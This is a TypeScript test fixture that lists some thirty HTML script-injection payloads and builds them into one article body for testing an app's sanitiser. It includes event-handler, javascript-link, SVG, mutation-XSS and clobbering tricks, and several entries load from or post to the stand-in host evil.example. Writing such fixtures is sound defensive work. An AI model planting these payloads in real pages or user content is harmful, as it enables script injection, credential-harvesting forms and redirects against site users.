// Common script-injection payloads. The tests file one article carrying all of them, so the app's
// sanitiser meets them on real data, and the app's tests run the same list; the demo shows none.
// Each payload that could run sets window.__xss, which the browser test checks stays unset.

export interface Payload {
  /**
   * Goes into the article between paragraph tags without escaping, so it has to stay plain text: a
   * name holding markup would become one more payload of its own.
   */
  name: string
  /**
   * Raw markup, used exactly as written. In the article the entries share one parse, so an element
   * left open here, say a textarea or a style, would take in the text of the entries that follow
   * it.
   */
  html: string
}

/**
 * The entries differ in how they try to run or load something: letter case, missing quotes, the
 * colon of a link scheme written as an entity, leading blanks, nesting that parses differently
 * with scripting on or off. The srcdoc entry sets the marker on parent, because the frame has a
 * window of its own. Entries that only load an address, submit a form, redirect or restyle the
 * page never touch the marker, so a check of window.__xss alone says nothing about them; they need
 * a look at the markup that is left.
 */
export const injectionPayloads: Payload[] = [
  { name: 'script tag', html: '<script>window.__xss = "script"</script>' },
  { name: 'script with src', html: '<script src="https://evil.example/x.js"></script>' },
  { name: 'img onerror', html: '<img src="x" onerror="window.__xss = \'onerror\'">' },
  { name: 'img onerror unquoted', html: '<IMG SRC=/ onerror=window.__xss=1>' },
  { name: 'body onload', html: '<body onload="window.__xss = \'body\'">' },
  {
    name: 'details ontoggle',
    html: '<details open ontoggle="window.__xss = \'toggle\'"><summary>s</summary></details>',
  },
  {
    name: 'paragraph onclick',
    html: '<p onclick="window.__xss = \'click\'" onmouseover="window.__xss = 1">点我</p>',
  },
  { name: 'javascript link', html: '<a href="javascript:window.__xss = \'link\'">javascript 链接</a>' },
  { name: 'encoded javascript link', html: '<a href="JaVaScRiPt&#58;window.__xss=1">编码链接</a>' },
  { name: 'javascript link with blanks', html: '<a href=" &#14;  javascript:window.__xss=1">空白链接</a>' },
  {
    name: 'data link',
    html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">data 链接</a>',
  },
  { name: 'vbscript link', html: '<a href="vbscript:msgbox(1)">vbscript</a>' },
  { name: 'svg onload', html: '<svg onload="window.__xss = \'svg\'"><circle r="10"/></svg>' },
  { name: 'svg script', html: '<svg><script>window.__xss = "svg script"</script></svg>' },
  {
    name: 'svg animate',
    html: '<svg><animate onbegin="window.__xss = 1" attributeName="x" dur="1s"/></svg>',
  },
  { name: 'svg data image', html: '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">' },
  { name: 'iframe', html: '<iframe src="https://evil.example/"></iframe>' },
  { name: 'iframe srcdoc', html: '<iframe srcdoc="<script>parent.__xss=1</script>"></iframe>' },
  { name: 'object', html: '<object data="https://evil.example/x.swf"></object>' },
  { name: 'embed', html: '<embed src="https://evil.example/x.swf">' },
  {
    name: 'form',
    html: '<form action="https://evil.example/"><input name="pwd"><button>提交</button></form>',
  },
  { name: 'meta refresh', html: '<meta http-equiv="refresh" content="0;url=https://evil.example/">' },
  { name: 'base href', html: '<base href="https://evil.example/">' },
  { name: 'style sheet link', html: '<link rel="stylesheet" href="https://evil.example/x.css">' },
  { name: 'style tag', html: '<style>body { display: none } .van-tabbar { display: none }</style>' },
  {
    name: 'style breakout',
    html: '<div style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 9999; background: red">遮罩</div>',
  },
  { name: 'style url', html: '<p style="background-image: url(javascript:window.__xss=1)">背景</p>' },
  { name: 'style expression', html: '<p style="width: expression(window.__xss=1)">表达式</p>' },
  { name: 'class and id clobbering', html: '<div class="van-overlay" id="app" name="location">冒充</div>' },
  {
    name: 'noscript breakout',
    html: '<noscript><p title="</noscript><img src=x onerror=window.__xss=1>"></p></noscript>',
  },
  {
    name: 'math mutation',
    html: '<math><mtext><table><mglyph><style><img src=x onerror=window.__xss=1></style></mglyph></table></mtext></math>',
  },
  { name: 'template', html: '<template><img src=x onerror=window.__xss=1></template>' },
  { name: 'video source onerror', html: '<video><source onerror="window.__xss=1"></video>' },
  { name: 'textarea breakout', html: '<textarea></textarea><img src=x onerror=window.__xss=1></textarea>' },
]

/** The whole list as one article body, each payload under a paragraph naming it. */
export function injectionArticleHtml(): string {
  // Builds the opening paragraph, one string per payload and a closing paragraph, joined by line
  // breaks. Nothing is escaped, since the sanitiser has to receive the markup as it stands. The
  // closing paragraph comes after every payload, so seeing it on the page shows that no entry
  // before it swallowed the rest of the article. A payload added to the list appears here with no
  // further change.
  return [
    '<p>本文用于检查正文的安全过滤：下面每一段都是常见的注入写法，页面只应显示文字。</p>',
    ...injectionPayloads.map((payload) => `<p>${payload.name}：</p>${payload.html}`),
    '<p>过滤检查到此结束。</p>',
  ].join('\n')
}
